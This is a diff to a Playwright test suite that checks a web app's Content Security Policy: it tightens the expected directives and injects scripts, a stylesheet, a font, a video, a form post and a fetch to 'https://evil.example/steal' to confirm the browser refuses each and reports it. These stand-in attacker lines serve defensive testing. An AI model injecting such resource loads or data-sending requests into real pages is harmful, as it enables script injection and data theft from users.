@@ -20,7 +20,17 @@ test.describe('content security policy', () => {
     const policy = await policyOf(page);
     const port = new URL(baseURL!).port;
     const processor = `http://localhost:${port}`;
-    expect(policy['script-src']).toEqual(["'self'", processor]);
+    expect(policy['default-src']).toEqual(["'self'"]);
+    // The processor's one script, not everything its origin serves.
+    expect(policy['script-src']).toEqual(["'self'", `${processor}/payfields/payfields.js`]);
+    expect(policy['style-src']).toEqual(["'self'", "'unsafe-inline'"]);
+    expect(policy['font-src']).toEqual(["'self'", 'data:']);
+    expect(policy['media-src']).toEqual([
+      'https://www.youtube.com',
+      'https://player.vimeo.com',
+      'https://www.loom.com',
+    ]);
+    expect(policy['form-action']).toEqual(["'none'"]);
     expect(policy['object-src']).toEqual(["'none'"]);
     expect(policy['base-uri']).toEqual(["'none'"]);
     expect(policy['frame-src']).toEqual([
@@ -33,7 +43,7 @@ test.describe('content security policy', () => {
     expect(policy['img-src']).toEqual(["'self'", 'data:', 'blob:', baseURL, 'https://img.youtube.com']);
   });
 
-  test('a script, frame, connection, picture or base from elsewhere is refused, and the tests hear of it', async ({
+  test('a script, frame, connection, picture, base, stylesheet, font, video or form post from elsewhere is refused, and the tests hear of it', async ({
     page,
     consoleErrors,
     policyViolations,
@@ -52,6 +62,22 @@ test.describe('content security policy', () => {
       const script = document.createElement('script');
       script.src = 'https://evil.example/x.js';
       document.head.append(script);
+      // Another script of the processor's own origin is not its card-fields script.
+      const sibling = document.createElement('script');
+      sibling.src = `http://localhost:${location.port}/payfields/field.js`;
+      document.head.append(sibling);
+      const sheet = Object.assign(document.createElement('link'), {
+        rel: 'stylesheet',
+        href: 'https://evil.example/s.css',
+      });
+      document.head.append(sheet);
+      add(
+        '<style>@font-face { font-family: evil; src: url(https://evil.example/f.woff2); }</style>' +
+          '<p style="font-family: evil">font</p><video src="https://evil.example/v.mp4" autoplay muted></video>' +
+          '<form action="https://evil.example/post" method="post"></form>',
+      );
+      document.querySelector<HTMLFormElement>('form[action^="https://evil.example"]')?.submit();
+      await document.fonts.load('16px evil').catch(() => undefined);
       await fetch('https://evil.example/steal').catch(() => undefined);
       await new Promise((resolve) => setTimeout(resolve, 300));
       return document.baseURI.startsWith('https://evil.example');
@@ -60,7 +86,17 @@ test.describe('content security policy', () => {
     expect(baseMoved).toBe(false);
     await expect
       .poll(() => policyViolations.map((line) => line.split(' ')[0]).sort())
-      .toEqual(['connect-src', 'frame-src', 'img-src', 'script-src-elem']);
+      .toEqual([
+        'connect-src',
+        'font-src',
+        'form-action',
+        'frame-src',
+        'img-src',
+        'media-src',
+        'script-src-elem',
+        'script-src-elem',
+        'style-src-elem',
+      ]);
     // Heard: this test's own refusals are the expected ones.
     policyViolations.length = 0;
     consoleErrors.length = 0;
